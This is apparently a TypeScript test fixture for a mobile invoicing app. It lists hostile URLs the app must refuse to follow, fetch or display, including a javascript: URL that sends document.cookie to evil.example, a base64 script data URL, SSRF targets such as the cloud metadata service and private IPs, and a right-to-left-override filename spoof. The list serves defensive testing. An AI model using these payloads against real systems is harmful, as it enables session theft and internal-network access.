/**
 * Addresses a server, a partner or a message may hand the app that no way out of it follows,
 * fetches or draws: each with what it tries.
 */
export const HOSTILE_ADDRESSES: [string, string][] = [
  ['an Android intent', 'intent://scan/#Intent;scheme=zxing;package=com.evil.app;end'],
  ['a plain http page', 'http://partner.mx/factura.xml'],
  ['a script', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
  ['a data address', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
  ['credentials before the host', 'https://partner.mx@evil.example/factura.xml'],
  ['a user and password', 'https://user:clave@partner.mx/factura.xml'],
  ['another app’s scheme', 'whatsapp://send?text=Mi%20NIP%20es%201234'],
  ['a file of the device', 'file:///data/user/0/mx.tavlo/files/secure.json'],
  ['a script in the app’s scheme', 'tavlo:javascript:alert(1)'],
  ['the device itself', 'https://127.0.0.1/factura.xml'],
  ['the cloud’s metadata service', 'https://169.254.169.254/latest/meta-data/iam/'],
  ['the device by name', 'https://localhost:8443/factura.xml'],
  ['a private network (10/8)', 'https://10.0.0.7/factura.xml'],
  ['a private network (172.16/12)', 'https://172.20.1.1/factura.xml'],
  ['a private network (192.168/16)', 'https://192.168.1.1/factura.xml'],
  ['the device in IPv6', 'https://[::1]/factura.xml'],
  ['a private IPv6 network', 'https://[fd12:3456::1]/factura.xml'],
  ['the device in decimal', 'https://2130706433/factura.xml'],
  ['a name of the network with no dot', 'https://intranet/factura.xml'],
  ['a name turned around by a direction mark', 'https://partner.mx/factura\u202Elmx.exe'],
];

/**
 * Addresses the opener hands to the platform as they are (the app's own links, a store, e-mail)
 * that are no page to fetch a file or a picture from, nor to show in the in-app browser.
 */
export const NOT_FETCHED_ADDRESSES: [string, string][] = [
  ['an app link', 'tavlo://app/settings/phone?from=push'],
  ['a store page', 'market://details?id=com.evil.app'],
  ['an e-mail', 'mailto:soporte@evil.example'],
];
